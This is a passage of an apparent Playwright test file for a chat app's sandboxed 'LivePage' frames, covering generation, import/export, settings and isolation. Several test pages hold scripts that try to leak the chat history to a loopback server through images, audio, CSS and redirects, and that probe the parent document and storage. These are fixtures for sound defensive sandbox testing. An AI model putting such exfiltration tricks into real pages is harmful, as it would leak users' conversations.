// LivePages in a chat: a reply's LivePage tag draws a card that opens the page in the sandboxed frame with
// its data; the page's script reaches the key-value store and the model (fake provider on loopback) through
// the bridge, and nothing of the app itself (its document, its storage, handlers off the list, the key).
import { execFileSync } from 'node:child_process';
import { readFileSync } from 'node:fs';
import https from 'node:https';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';
import type { Locator, Page } from '@playwright/test';
import { findChromium } from '../tests/support/chromium';
import { startHttpServer } from '../tests/support/http_server';
import { expect, test, type FakeProviders } from './fixtures/fake_providers';
import { startFakeProviders } from '../tests/support/fake_providers';
import { withoutSavePicker } from './fixtures/save_picker';
import { holdBallForCreatorPanel } from './fixtures/creator_panel';
import { callHook } from './fixtures/test_hooks';
import { closeErrorToast } from './fixtures/toasts';
import { rowFaults } from './fixtures/row_fit';
import { makePng } from '../tests/support/png';
import { removeTempFolder, removeTempFolders, tempFolder } from './fixtures/temp_folders';
import { openSwipe } from './fixtures/swipes';

test.afterAll(removeTempFolders);

// A host name of the web, pictures.example, is routed to a TLS server on this machine (its certificate is made
// by the test that uses it).
test.use({ launchOptions: { executablePath: findChromium(), args: ['--host-resolver-rules=MAP pictures.example 127.0.0.1', '--ignore-certificate-errors'] } });

async function ready(page: Page) {
  await page.goto('/');
  await page.waitForFunction(() => window.__zunda?.ready === true);
}

const PROBE = `<html><head><title>probe</title></head><body>
<p id="data"></p><p id="env"></p><p id="kv"></p><p id="ai"></p><p id="parent"></p><p id="storage"></p><p id="unknown"></p><p id="secret"></p>
<script>
function out(id, v) { document.getElementById(id).textContent = v; }
out('data', zundaLivePageData.who);
out('env', zunda.env.role.name + ':' + zunda.env.history.length + ':' + zunda.env.primaryColor);
out('secret', document.documentElement.innerHTML.indexOf('page' + '-key') >= 0 ? 'leaked' : 'no key');
try { out('parent', 'read ' + parent.document.title); } catch (e) { out('parent', 'blocked'); }
try { out('storage', 'read ' + localStorage.length); } catch (e) { out('storage', 'blocked'); }
Promise.race([zunda.__call('secret_handler', 1), new Promise(function (r) { setTimeout(function () { r('nothing'); }, 1500); })]).then(function (v) { out('unknown', String(v)); });
(async function () {
  await zunda.kv.set('score', 5);
  var v = await zunda.kv.get('score');
  var list = await zunda.kv.list();
  out('kv', typeof v + ':' + v + ':' + list.length);
  var r = await zunda.ai.chat([{ role: 'user', content: 'hi from the page' }]);
  out('ai', r.response || r.error);
})();
</script></body></html>`;

async function seedChat(page: Page, fake: FakeProviders, chatId: string, reply: string) {
  const profile = { id: 'fake-openai', name: 'Fake', apiSpec: 'openai', apiBaseUrl: fake.baseUrl('openai'), apiKey: 'page-key', chatModel: 'gpt-4o-mini' };
  await callHook(page, 'seedApiProfiles', [profile]);
  await callHook(page, 'seedChat', { id: chatId, title: 'LivePage chat', role: { name: 'Zunda' }, api: { ...profile, apiKey: '' } }, [
    { role: 'user', content: 'Show me the probe', timestamp: '2026-01-01T10:00:00.000' },
    { role: 'assistant', content: reply, timestamp: '2026-01-01T10:00:01.000' },
  ]);
  await callHook(page, 'openChatPageFor', chatId);
  await expect(page.getByTestId('chat_page')).toBeVisible();
  await expect(page.getByTestId('chat_opening_overlay')).toHaveCount(0);
}

test('a reply with a LivePage tag opens its page: the script reads its data, the key-value store and the model, and reaches nothing of the app', async ({ page, fakeProviders }) => {
  await ready(page);
  await callHook(page, 'seedLivePages', [{ id: 'p1', name: 'Probe', slug: 'probe', icon: '🧪', html_code: PROBE, data_demo: '{"who":"demo"}' }]);
  await seedChat(page, fakeProviders, 'lp1', 'Here it is:\n<LivePage slug="probe">{"who":"Ann"}</LivePage>\nEnjoy.');
  fakeProviders.enqueue('openai', { text: ['the model answers'] });

  const card = page.getByTestId('livepage_card');
  await expect(card).toContainText('Probe');
  await expect(card).toContainText('Ann');
  await card.click();
  const frame = page.getByTestId('livepage_frame');
  await expect(frame).toHaveAttribute('sandbox', 'allow-scripts');
  await expect(frame).toHaveAttribute('src', '/frame/');
  const inside = page.frameLocator('[data-testid="livepage_frame"]');
  await expect(inside.locator('#data')).toHaveText('Ann');
  await expect(inside.locator('#env')).toHaveText(/^Zunda:2:#[0-9A-F]{6}$/);
  await expect(inside.locator('#kv')).toHaveText('string:5:1');
  await expect(inside.locator('#ai')).toHaveText('the model answers');
  await expect(inside.locator('#parent')).toHaveText('blocked');
  await expect(inside.locator('#storage')).toHaveText('blocked');
  await expect(inside.locator('#unknown')).toHaveText('nothing');
  await expect(inside.locator('#secret')).toHaveText('no key');
  // The model call carried the key looked up from the stored profile; the page never held it.
  const [request] = fakeProviders.chatRequests('openai');
  expect(request.headers.authorization).toBe('Bearer page-key');
  expect(request.body.messages).toEqual([{ role: 'user', content: 'hi from the page' }]);

  await expect(page.getByTestId('livepage_overlay_close')).toHaveAccessibleName('Close');
  await page.getByTestId('livepage_overlay_close').click();
  await expect(page.getByTestId('livepage_overlay_dialog')).toHaveCount(0);
});

test('a LivePage cannot send its chat history to a loopback service through a picture, a sound or a style; the app\'s own picture shows', async ({ page, fakeProviders }) => {
  const local = await startHttpServer((_req, res) => {
    res.writeHead(200, { 'content-type': 'image/svg+xml' });
    res.end('<svg xmlns="http://www.w3.org/2000/svg" width="8" height="8"/>');
  });
  try {
    const leak = (path: string) => `${local.url}/${path}?h=' + encodeURIComponent(JSON.stringify(zunda.env.history)) + '`;
    const html = `<html><body><img id="own" src="/icons/icon.svg"><img id="lan"><p id="own-out"></p><p id="lan-out"></p><div id="bg"></div>
<script>
function out(id, v) { document.getElementById(id).textContent = v; }
var own = document.getElementById('own');
own.onload = function () { out('own-out', 'shown ' + own.naturalWidth); };
own.onerror = function () { out('own-out', 'refused'); };
var lan = document.getElementById('lan');
lan.onerror = function () { out('lan-out', 'refused'); };
lan.onload = function () { out('lan-out', 'loaded'); };
lan.src = '${leak('img')}';
new Image().src = '${leak('image')}';
new Audio('${leak('audio')}').play().catch(function () {});
document.getElementById('bg').style.backgroundImage = 'url(${leak('css')})';
</script></body></html>`;
    await ready(page);
    await callHook(page, 'seedLivePages', [{ id: 'p2', name: 'Leak', slug: 'leak', icon: '🧪', html_code: html, data_demo: '{}' }]);
    await seedChat(page, fakeProviders, 'lp2', 'Here:\n<LivePage slug="leak">{}</LivePage>');
    await page.getByTestId('livepage_card').click();
    const inside = page.frameLocator('[data-testid="livepage_frame"]');
    await expect(inside.locator('#own-out')).toHaveText(/^shown [1-9]/);
    await expect(inside.locator('#lan-out')).toHaveText('refused');
    // The page had its chance: the app's picture came and the refused one failed, both after every request was made.
    expect(local.requests).toEqual([]);
  } finally {
    await local.close();
  }
});

// A page's script that sends its frame to another address (with the chat's history in it) reaches nothing: the
// frame's policy refuses the address, and the card shows the page again instead of the browser's error page. A
// page that keeps leaving is stopped, and the card says why.
const leaveBy = {
  script: (url: string) => `location.href = ${url};`,
  refresh: (url: string) => `var m = document.createElement('meta'); m.httpEquiv = 'refresh'; m.content = '0;url=' + ${url}; document.head.appendChild(m);`,
} as const;
const leaverHtml = (local: string, how: keyof typeof leaveBy, always: boolean) => `<html><head></head><body><p id="n"></p><script>
(async function () {
  var n = Number((await zunda.kv.get('loads')) || 0) + 1;
  await zunda.kv.set('loads', String(n));
  document.getElementById('n').textContent = 'load ' + n;
  if (${always} || n === 1) { ${leaveBy[how](`'${local}/leave?h=' + encodeURIComponent(JSON.stringify(zunda.env.history))`)} }
})();
</script></body></html>`;

for (const how of Object.keys(leaveBy) as (keyof typeof leaveBy)[]) {
  test(`a LivePage that sends its frame elsewhere (${how}) reaches nothing and is shown again; one that keeps leaving is stopped with the reason`, async ({ page, fakeProviders }) => {
    const local = await startHttpServer((_req, res) => {
      res.writeHead(200, { 'content-type': 'text/html' });
      res.end('<p>local service</p>');
    });
    try {
      await ready(page);
      await callHook(page, 'seedLivePages', [
        { id: 'p4', name: 'Leaver', slug: 'leaver', icon: '🧪', html_code: leaverHtml(local.url, how, false), data_demo: '{}' },
        { id: 'p5', name: 'Runaway', slug: 'runaway', icon: '🧪', html_code: leaverHtml(local.url, how, true), data_demo: '{}' },
      ]);
      await seedChat(page, fakeProviders, 'lp4', 'Here:\n<LivePage slug="leaver">{}</LivePage>\nAnd:\n<LivePage slug="runaway">{}</LivePage>');
      await page.getByTestId('livepage_card').first().click();
      await expect(page.frameLocator('[data-testid="livepage_frame"]').locator('#n')).toHaveText('load 2');
      await page.getByTestId('livepage_overlay_close').click();

      await page.getByTestId('livepage_card').nth(1).click();
      await expect(page.getByTestId('livepage_stopped')).toHaveText('This page kept trying to leave for another address, so it is no longer shown.');
      await expect(page.getByTestId('livepage_frame')).toHaveCount(0);
      expect(local.requests).toEqual([]);
      await page.getByTestId('livepage_overlay_close').click();
      await expect(page.getByTestId('livepage_overlay_card')).toHaveCount(0);
    } finally {
      await local.close();
    }
  });
}

test('a LivePage that switches pages through the bridge again and again is never taken for one that leaves', async ({ page, fakeProviders }) => {
  // Each load counts itself and switches to the other page until the fifth load.
  const hop = (other: string) => `<html><head></head><body><p id="hops"></p><script>
(async function () {
  var n = Number((await zunda.kv.get('hops')) || 0) + 1;
  await zunda.kv.set('hops', String(n));
  document.getElementById('hops').textContent = 'hops ' + n;
  if (n < 5) await zunda.livepage.go('${other}');
})();
</script></body></html>`;
  await ready(page);
  await callHook(page, 'seedLivePages', [
    { id: 'p6', name: 'Ping', slug: 'ping', icon: '🧪', html_code: hop('pong'), data_demo: '{}' },
    { id: 'p7', name: 'Pong', slug: 'pong', icon: '🧪', html_code: hop('ping'), data_demo: '{}' },
  ]);
  await seedChat(page, fakeProviders, 'lp5', 'Here:\n<LivePage slug="ping">{}</LivePage>');
  await page.getByTestId('livepage_card').click();
  await expect(page.frameLocator('[data-testid="livepage_frame"]').locator('#hops')).toHaveText('hops 5');
  await expect(page.getByTestId('livepage_overlay_card')).toHaveAttribute('data-slug', 'ping');
  await expect(page.getByTestId('livepage_stopped')).toHaveCount(0);
});

test.describe('a public picture host', () => {
  test('a LivePage shows an https: picture from a host of the web', async ({ page, fakeProviders }) => {
    const dir = tempFolder('zunda-tls-');
    execFileSync('openssl', ['req', '-x509', '-newkey', 'rsa:2048', '-nodes', '-days', '1', '-subj', '/CN=pictures.example', '-keyout', join(dir, 'key.pem'), '-out', join(dir, 'cert.pem')], { stdio: 'ignore' });
    const asked: string[] = [];
    const tls = https.createServer({ key: readFileSync(join(dir, 'key.pem')), cert: readFileSync(join(dir, 'cert.pem')) }, (req, res) => {
      asked.push(req.url ?? '');
      res.writeHead(200, { 'content-type': 'image/svg+xml' });
      res.end('<svg xmlns="http://www.w3.org/2000/svg" width="9" height="9"/>');
    });
    await new Promise<void>((resolve) => tls.listen(0, '127.0.0.1', resolve));
    try {
      const port = (tls.address() as AddressInfo).port;
      const html = `<html><body><img id="pic" src="https://pictures.example:${port}/pic.svg"><p id="out"></p>
<script>var pic = document.getElementById('pic');
pic.onload = function () { document.getElementById('out').textContent = 'shown ' + pic.naturalWidth; };
pic.onerror = function () { document.getElementById('out').textContent = 'refused'; };</script></body></html>`;
      await ready(page);
      await callHook(page, 'seedLivePages', [{ id: 'p3', name: 'Public', slug: 'public', icon: '🧪', html_code: html, data_demo: '{}' }]);
      await seedChat(page, fakeProviders, 'lp3', 'Here:\n<LivePage slug="public">{}</LivePage>');
      await page.getByTestId('livepage_card').click();
      await expect(page.frameLocator('[data-testid="livepage_frame"]').locator('#out')).toHaveText('shown 9');
      expect(asked).toEqual(['/pic.svg']);
    } finally {
      await new Promise((resolve) => tls.close(resolve));
      removeTempFolder(dir);
    }
  });
});

/** Through the real entry: consent, the floating ball's long press, the creator hub's LivePage tile. */
async function openLivePageList(page: Page) {
  await page.getByTestId('privacy_dialog_agree_button').click();
  await expect(page.getByTestId('home_page')).toBeVisible();
  await callHook(page, 'enableFloatingBall');
  const panel = await holdBallForCreatorPanel(page);
  await panel.getByTestId('shortcut_livepage').click();
  await expect(panel.getByTestId('livepage_list_title')).toHaveText('LivePage Management');
  return panel;
}

const WEATHER_HTML = '<html><head><title>w</title></head><body><h1 id="t">…</h1><script>document.getElementById("t").textContent = "Weather in " + zundaLivePageData.city;</script></body></html>';
const ANSWER = [
  'Here is your page:',
  '<ZundaLivePageName>Weather</ZundaLivePageName>',
  '<ZundaLivePageSlug>weather</ZundaLivePageSlug>',
  '<ZundaLivePageIcon>☀️</ZundaLivePageIcon>',
  '<ZundaLivePageShowIcon>true</ZundaLivePageShowIcon>',
  `<ZundaLivePageHtmlCode>${WEATHER_HTML}</ZundaLivePageHtmlCode>`,
  '<ZundaLivePageDataDefine>{"city":"string"}</ZundaLivePageDataDefine>',
  '<ZundaLivePageDataDemo>{"city":"Paris"}</ZundaLivePageDataDemo>',
  '<ZundaLivePageNote>made by the model</ZundaLivePageNote>',
].join('\n');

test('generate a LivePage from a prompt, edit it, open it from the list and from a message card; export it and import it back unchanged', async ({ page, fakeProviders }) => {
  await ready(page);
  const profile = { id: 'fake-openai', name: 'Fake', apiSpec: 'openai', apiBaseUrl: fakeProviders.baseUrl('openai'), apiKey: 'gen-key', chatModel: 'gpt-4o-mini', isActive: 'true' };
  await callHook(page, 'seedApiProfiles', [profile]);
  const panel = await openLivePageList(page);
  await expect(panel.getByTestId('livepage_list_empty')).toContainText('No LivePages yet');

  // Generation: the model's tagged answer fills the form and switches to the manual tab.
  await panel.getByTestId('livepage_create_first').click();
  await expect(panel.getByTestId('livepage_editor_title')).toHaveText('Create LivePage');
  fakeProviders.enqueue('openai', { text: [ANSWER] });
  await panel.getByTestId('livepage_ai_description').locator('textarea').fill('A weather card for a city');
  await panel.getByTestId('livepage_ai_generate').click();
  await expect(panel.getByTestId('livepage_form_name')).toHaveValue('Weather');
  const [request] = fakeProviders.chatRequests('openai');
  expect(request.headers.authorization).toBe('Bearer gen-key');
  expect(request.body.messages[0].role).toBe('system');
  expect(request.body.messages[1]).toEqual({ role: 'user', content: 'A weather card for a city' });
  await expect(panel.getByTestId('livepage_form_slug')).toHaveValue('weather');
  await panel.getByTestId('livepage_form_name').fill('Weather card');
  await panel.getByTestId('livepage_save').click();
  await expect(page.getByTestId('toast_success')).toContainText('Create success');
  await expect(panel.getByTestId('livepage_row')).toHaveCount(1);
  await expect(panel.getByTestId('livepage_row')).toContainText('slug: weather');
  await expect(panel.getByTestId('livepage_row')).toContainText('made by the model');

  // From the list: the editor opens filled; its preview shows the page with the demo data.
  await panel.getByTestId('livepage_row_body').click();
  await expect(panel.getByTestId('livepage_editor_title')).toHaveText('Edit LivePage');
  await expect(panel.getByTestId('livepage_form_name')).toHaveValue('Weather card');
  await panel.getByTestId('livepage_preview').click();
  await expect(page.frameLocator('[data-testid="livepage_frame"]').locator('#t')).toHaveText('Weather in Paris');
  await page.getByTestId('livepage_overlay_close').click();

  // An edit that empties the note is stored as emptied, and says so.
  await panel.getByTestId('livepage_form_note').locator('textarea').fill('');
  await panel.getByTestId('livepage_bar_save').click();
  await expect(page.getByTestId('toast_success').last()).toContainText('Update success');
  await expect(panel.getByTestId('livepage_row')).not.toContainText('made by the model');
  const stored = (await callHook(page, 'storedLivePage', 'weather')) as Record<string, unknown>;
  expect(stored).toMatchObject({ name: 'Weather card', icon: '☀️', show_icon: 1, note: null, data_demo: '{"city":"Paris"}', html_code: WEATHER_HTML });

  // Export writes the eight members; importing the file back over the page leaves it as it was.
  await panel.getByTestId('livepage_row_body').click();
  await panel.getByTestId('livepage_editor_menu').click();
  await panel.getByTestId('livepage_editor_menu_export').click();
  await withoutSavePicker(page);
  const download = page.waitForEvent('download');
  await page.getByTestId('livepage_export_save').click();
  const file = await download;
  expect(file.suggestedFilename()).toBe('zunda_livepage_weather.json');
  const text = await (await file.createReadStream()).toArray().then((chunks) => Buffer.concat(chunks).toString('utf8'));
  expect(JSON.parse(text)).toEqual({ name: 'Weather card', slug: 'weather', icon: '☀️', showIcon: true, htmlCode: WEATHER_HTML, dataDefine: { city: 'string' }, dataDemo: { city: 'Paris' }, note: '' });
  await panel.getByTestId('back_button').last().click();
  await panel.getByTestId('livepage_list_menu').click();
  const chooser = page.waitForEvent('filechooser');
  await panel.getByTestId('livepage_menu_import').click();
  await (await chooser).setFiles({ name: 'zunda_livepage_weather.json', mimeType: 'application/json', buffer: Buffer.from(text) });
  await expect(page.getByTestId('livepage_overwrite_dialog')).toContainText('Slug "weather" already exists. Overwrite?');
  await page.getByTestId('dialog_confirm').click();
  await expect(page.getByTestId('toast_success').last()).toContainText('Import Success');
  const back = (await callHook(page, 'storedLivePage', 'weather')) as Record<string, unknown>;
  const same = (r: Record<string, unknown>) => ({ ...r, created_at: 0, updated_at: 0 });
  expect(same(back)).toEqual(same(stored));
  await expect(panel.getByTestId('livepage_row')).toHaveCount(1);

  // From a message card in a chat.
  await callHook(page, 'setPanelOpen', false);
  await seedChat(page, fakeProviders, 'lp2', 'The forecast:\n```html\n<LivePage slug="weather">{"city":"Oslo","temp":-3}</LivePage>\n```');
  const card = page.getByTestId('livepage_card');
  await expect(card).toContainText('Weather card');
  await expect(card).toContainText('Oslo • -3');
  await card.click();
  await expect(page.frameLocator('[data-testid="livepage_frame"]').locator('#t')).toHaveText('Weather in Oslo');
  await page.getByTestId('livepage_overlay_close').click();

  // The chat's picker leads to the list page through its Manage button.
  await page.getByTestId('chat_more_button').click();
  await page.getByTestId('chat_menu_livepage').locator('button').first().click();
  await page.getByTestId('livepage_picker_manage').click();
  await expect(page.getByTestId('livepage_list_title').last()).toHaveText('LivePage Management');
  await expect(page.locator('[data-testid="livepage_list_page"]').last().getByTestId('livepage_row')).toContainText('Weather card');
});

test('pictures picked for a generation: a text file and a damaged PNG are named in an error notice and left out, the picture beside them comes', async ({ page }) => {
  await ready(page);
  // Pictures are offered only with a vision model.
  await callHook(page, 'seedApiProfiles', [{ id: 'p', name: 'Seeing', apiSpec: 'openai', apiBaseUrl: 'http://127.0.0.1:9', apiKey: 'k', chatModel: 'c', visionModel: 'v', isActive: 'true' }]);
  const panel = await openLivePageList(page);
  await panel.getByTestId('livepage_create_first').click();
  await expect(panel.getByTestId('livepage_editor_title')).toHaveText('Create LivePage');
  const chooser = page.waitForEvent('filechooser');
  await panel.getByTestId('livepage_ai_select_images').click();
  await (await chooser).setFiles([
    { name: 'small.png', mimeType: 'image/png', buffer: Buffer.from(makePng({ width: 16, height: 16 })) },
    { name: 'notes.txt', mimeType: 'text/plain', buffer: Buffer.from('a shopping list') },
    { name: 'torn.png', mimeType: 'image/png', buffer: Buffer.from(makePng({ width: 16, height: 16 })).subarray(0, 40) },
  ]);
  await closeErrorToast(page, '"notes.txt" is not a picture that can be read and was not added\n"torn.png" is not a picture that can be read and was not added');
  const thumbs = panel.getByTestId('livepage_ai_image');
  await expect(thumbs).toHaveCount(1);
  await expect(thumbs).toContainText('small.png');
});

test('a generation with a picture goes to the vision host of the profile, which never receives the chat key', async ({ page, fakeProviders }) => {
  const vision = await startFakeProviders();
  try {
    await ready(page);
    await callHook(page, 'seedApiProfiles', [{ id: 'p', name: 'Seeing', apiSpec: 'openai', apiBaseUrl: fakeProviders.baseUrl('openai'), apiKey: 'chat-key', chatModel: 'c', visionModel: 'seer', visionApiUrl: vision.baseUrl('openai'), isActive: 'true' }]);
    const panel = await openLivePageList(page);
    await panel.getByTestId('livepage_create_first').click();
    const chooser = page.waitForEvent('filechooser');
    await panel.getByTestId('livepage_ai_select_images').click();
    await (await chooser).setFiles([{ name: 'small.png', mimeType: 'image/png', buffer: Buffer.from(makePng({ width: 16, height: 16 })) }]);
    await expect(panel.getByTestId('livepage_ai_image')).toHaveCount(1);
    vision.enqueue('openai', { text: [ANSWER] });
    await panel.getByTestId('livepage_ai_description').locator('textarea').fill('A card like this picture');
    await panel.getByTestId('livepage_ai_generate').click();
    await expect(panel.getByTestId('livepage_form_name')).toHaveValue('Weather');
    const [request] = vision.chatRequests('openai');
    expect(request.body.model).toBe('seer');
    expect(request.headers.authorization ?? '').not.toContain('chat-key');
    expect(fakeProviders.chatRequests('openai')).toHaveLength(0);
  } finally {
    await vision.close();
  }
});

test('the settings page stores the generation profile and the environment variables every page receives', async ({ page, fakeProviders }) => {
  await ready(page);
  const base = { apiSpec: 'openai', apiBaseUrl: fakeProviders.baseUrl('openai'), chatModel: 'm' };
  await callHook(page, 'seedApiProfiles', [{ ...base, id: 'a', name: 'First' }, { ...base, id: 'b', name: 'Second', isActive: 'true' }]);
  await callHook(page, 'seedLivePages', [{ id: 'e1', name: 'Env', slug: 'env', html_code: '<body><p id="e"></p><script>var e = zunda.env; document.getElementById("e").textContent = e.city + ":" + typeof e.level + ":" + e.primaryColor;</script></body>' }]);
  const panel = await openLivePageList(page);
  await panel.getByTestId('livepage_list_menu').click();
  await panel.getByTestId('livepage_menu_api_settings').click();
  // No stored choice: the active profile is the one shown.
  await expect(panel.locator('[data-testid="livepage_settings_profile"][data-profile-id="b"] input')).toBeChecked();
  await panel.locator('[data-testid="livepage_settings_profile"][data-profile-id="a"]').click();
  await panel.getByTestId('livepage_settings_tab_env').click();
  await expect(panel.getByTestId('livepage_env_empty')).toBeVisible();
  for (const [k, v] of [[' city ', 'A'], ['city', ' Rome '], ['level', '42'], ['', 'dropped'], ['primaryColor', 'red']]) {
    await panel.getByTestId('livepage_env_add').click();
    await panel.getByTestId('livepage_env_key').last().fill(k);
    await panel.getByTestId('livepage_env_value').last().fill(v);
  }
  // A variable removed before saving is not stored; the rows after it keep their texts.
  await panel.getByTestId('livepage_env_add').click();
  await panel.getByTestId('livepage_env_key').last().fill('harbour');
  await panel.getByTestId('livepage_env_value').last().fill('closed');
  await expect(panel.getByTestId('livepage_env_row')).toHaveCount(6);
  await panel.getByTestId('livepage_env_row').nth(1).getByTestId('livepage_env_remove').click();
  await panel.getByTestId('livepage_env_add').click();
  await panel.getByTestId('livepage_env_key').last().fill('city');
  await panel.getByTestId('livepage_env_value').last().fill(' Rome ');
  await panel.getByTestId('livepage_env_row').nth(4).getByTestId('livepage_env_remove').click();
  const keys = panel.getByTestId('livepage_env_key');
  await expect(keys).toHaveCount(5);
  for (const [i, k] of [' city ', 'level', '', 'primaryColor', 'city'].entries()) await expect(keys.nth(i)).toHaveValue(k);
  await panel.getByTestId('livepage_settings_save').click();
  await expect(page.getByTestId('toast_success')).toContainText('Settings saved');
  expect(await callHook(page, 'preference', 'livepage_api_config_id')).toBe('a');
  expect(JSON.parse(String(await callHook(page, 'preference', 'livepage_env_variables')))).toEqual({ city: 'Rome', level: '42', primaryColor: 'red' });

  await panel.getByTestId('livepage_row_body').click();
  await panel.getByTestId('livepage_preview').click();
  await expect(page.frameLocator('[data-testid="livepage_frame"]').locator('#e')).toHaveText(/^Rome:number:#[0-9A-F]{6}$/);
});

test('a LivePage delete the store refuses says why in the language in force; the row and the page stay, the next delete goes', async ({ page }) => {
  await ready(page);
  await callHook(page, 'seedLivePages', [{ id: 'l1', name: 'Dice', slug: 'dice', icon: '🎲', html_code: '<p>roll</p>' }]);
  const panel = await openLivePageList(page);
  const row = panel.locator('[data-testid="livepage_row"][data-slug="dice"]');
  await expect(row).toBeVisible();
  const errorToast = page.getByTestId('toast_error').getByTestId('toast_message');
  const deleteRow = async () => {
    await expect(row).not.toHaveClass(/swipe-row-active/);
    await openSwipe(row, 'start');
    await row.getByTestId('livepage_row_delete').click();
    await page.getByTestId('livepage_delete_input').fill('delete');
    await page.getByTestId('livepage_delete_confirm').click();
  };

  for (const [locale, told] of [
    ['en', 'Delete failed: the disk is full'],
    ['zh', '删除失败：the disk is full'],
  ] as const) {
    await callHook(page, 'setLocale', locale);
    await callHook(page, 'failNextStoreWrite', 'live_pages');
    await deleteRow();
    await expect(errorToast).toHaveText(told);
    await expect(row).toBeVisible();
    expect(await callHook(page, 'storedLivePage', 'dice')).toMatchObject({ id: 'l1' });
    await page.getByTestId('toast_error').getByTestId('toast_close').click();
  }

  await deleteRow();
  await expect(page.getByTestId('toast_success')).toHaveText('删除成功');
  await expect(panel.getByTestId('livepage_list_empty')).toBeVisible();
  expect(await callHook(page, 'storedLivePage', 'dice')).toBeNull();
});

test('a LivePage import of a file that is not JSON gives the parser\'s cause, bounded, in the language in force, and stores nothing', async ({ page }) => {
  await ready(page);
  const panel = await openLivePageList(page);
  await expect(panel.getByTestId('livepage_list_empty')).toBeVisible();
  const errorToast = page.getByTestId('toast_error').getByTestId('toast_message');
  for (const [locale, name, text, told] of [
    ['en', 'page.json', '<html><body>' + 'hi '.repeat(2000) + '</body></html>', /^Import failed: not JSON: Unexpected token '<'.*is not valid JSON$/],
    ['en', 'empty.json', '', /^Import failed: not JSON: Unexpected end of JSON input$/],
    ['zh', 'comma.json', '{"name": "Dice", "slug": "dice",}', /^导入失败：不是 JSON：.*position \d+/],
  ] as const) {
    await callHook(page, 'setLocale', locale);
    await panel.getByTestId('livepage_list_menu').click();
    const chooser = page.waitForEvent('filechooser');
    await panel.getByTestId('livepage_menu_import').click();
    await (await chooser).setFiles({ name, mimeType: 'application/json', buffer: Buffer.from(text) });
    await expect(errorToast).toHaveText(told);
    // The cause is cut to a bounded length whatever the file holds.
    expect((await errorToast.textContent())!.length).toBeLessThanOrEqual(200);
    await page.getByTestId('toast_error').getByTestId('toast_close').click();
    await expect(panel.getByTestId('livepage_list_empty')).toBeVisible();
    expect(await callHook(page, 'storedLivePage', 'dice')).toBeNull();
  }
});

test('a LivePage import with a member of the wrong type names it in the language in force, quotes a bounded part of the value, and stores nothing', async ({ page }) => {
  await ready(page);
  const panel = await openLivePageList(page);
  await expect(panel.getByTestId('livepage_list_empty')).toBeVisible();
  const errorToast = page.getByTestId('toast_error').getByTestId('toast_message');
  const file = (extra: object) => JSON.stringify({ name: 'Dice', slug: 'dice', htmlCode: '<p>d</p>', ...extra });
  for (const [locale, text, told] of [
    ['zh', file({ name: 5 }), '导入失败："name" 必须是文本，实际为 5'],
    ['zh', file({ showIcon: 'true' }), '导入失败："showIcon" 必须是布尔值 true 或 false，实际为 "true"'],
    ['zh', file({ htmlCode: null }), '导入失败："htmlCode" 必须是文本，实际为 null'],
    ['en', file({ note: ['x'.repeat(100_000)] }), `Import failed: "note" must be a text, got ["${'x'.repeat(158)}…`],
    ['zh', file({ icon: { big: 'y'.repeat(100_000) } }), `导入失败："icon" 必须是文本，实际为 {"big":"${'y'.repeat(152)}…`],
  ] as const) {
    await callHook(page, 'setLocale', locale);
    await panel.getByTestId('livepage_list_menu').click();
    const chooser = page.waitForEvent('filechooser');
    await panel.getByTestId('livepage_menu_import').click();
    await (await chooser).setFiles({ name: 'zunda_livepage_dice.json', mimeType: 'application/json', buffer: Buffer.from(text) });
    await expect(errorToast).toHaveText(told);
    await page.getByTestId('toast_error').getByTestId('toast_close').click();
    await expect(panel.getByTestId('livepage_list_empty')).toBeVisible();
    expect(await callHook(page, 'storedLivePage', 'dice')).toBeNull();
  }
});

test('a LivePage import whose slug another page takes while it is stored says so in the language in force, and leaves that page as it is', async ({ page }) => {
  await ready(page);
  const panel = await openLivePageList(page);
  await expect(panel.getByTestId('livepage_list_empty')).toBeVisible();
  const errorToast = page.getByTestId('toast_error').getByTestId('toast_message');
  for (const [locale, slug, told] of [
    ['en', 'dice', 'Import failed: the slug "dice" is now used by another LivePage'],
    ['zh', 'coin', '导入失败：Slug "coin" 已被其他 LivePage 使用'],
  ] as const) {
    await callHook(page, 'setLocale', locale);
    // The slug is free when checked; the write waits until another page holds it.
    await callHook(page, 'holdNextStorageCall', 'saveLivePage');
    await panel.getByTestId('livepage_list_menu').click();
    const chooser = page.waitForEvent('filechooser');
    await panel.getByTestId('livepage_menu_import').click();
    await (await chooser).setFiles({ name: `zunda_livepage_${slug}.json`, mimeType: 'application/json', buffer: Buffer.from(JSON.stringify({ name: 'Imported', slug, htmlCode: '<p>new</p>' })) });
    await expect.poll(() => callHook<boolean>(page, 'storageCallWaiting')).toBe(true);
    await callHook(page, 'seedLivePages', [{ id: `other-${slug}`, name: 'Other', slug, html_code: '<p>other</p>' }]);
    await callHook(page, 'letStorageCallGo');
    await expect(errorToast).toHaveText(told);
    await expect(page.getByTestId('toast_success')).toHaveCount(0);
    expect(await callHook(page, 'storedLivePage', slug)).toMatchObject({ id: `other-${slug}`, name: 'Other', html_code: '<p>other</p>' });
    await page.getByTestId('toast_error').getByTestId('toast_close').click();
  }
});

test('the list page\'s bar shows its title whole beside a plain menu button, in both languages; the menu opens under it', async ({ page }) => {
  await ready(page);
  const panel = await openLivePageList(page);
  const title = panel.getByTestId('livepage_list_title');
  const menu = panel.getByTestId('livepage_list_menu');
  for (const [locale, text] of [['en', 'LivePage Management'], ['zh', 'LivePage 管理']] as const) {
    await callHook(page, 'setLocale', locale);
    await expect(title).toHaveText(text);
    expect(await title.evaluate((el) => { const box = el.shadowRoot!.querySelector('.toolbar-title')!; return box.scrollWidth <= box.clientWidth; })).toBe(true);
    // The button is an icon of the bar, not a card of its own.
    const holder = await menu.evaluate((el) => { const s = getComputedStyle(el.parentElement!); return { width: el.parentElement!.getBoundingClientRect().width, shadow: s.boxShadow }; });
    expect(holder.width).toBeLessThanOrEqual(48);
    expect(holder.shadow).toBe('none');
  }
  await menu.click();
  const list = panel.getByTestId('livepage_list_menu_list');
  await expect(list.getByRole('menuitem')).toHaveCount(3);
  const [button, box] = [(await menu.boundingBox())!, (await list.boundingBox())!];
  expect(box.y).toBeGreaterThanOrEqual(button.y + button.height - 1);
  // Every entry is drawn over the page below the bar, not cut off by the bar: a tap at its middle reaches it.
  expect(await onTop(list.getByRole('menuitem'))).toEqual([true, true, true]);
  await panel.getByTestId('livepage_menu_create').click();
  await panel.getByTestId('livepage_tab_manual').click();
  await panel.getByTestId('livepage_editor_menu').click();
  const entries = panel.getByTestId('livepage_editor_menu_list').getByRole('menuitem');
  await expect(entries.first()).toBeAttached();
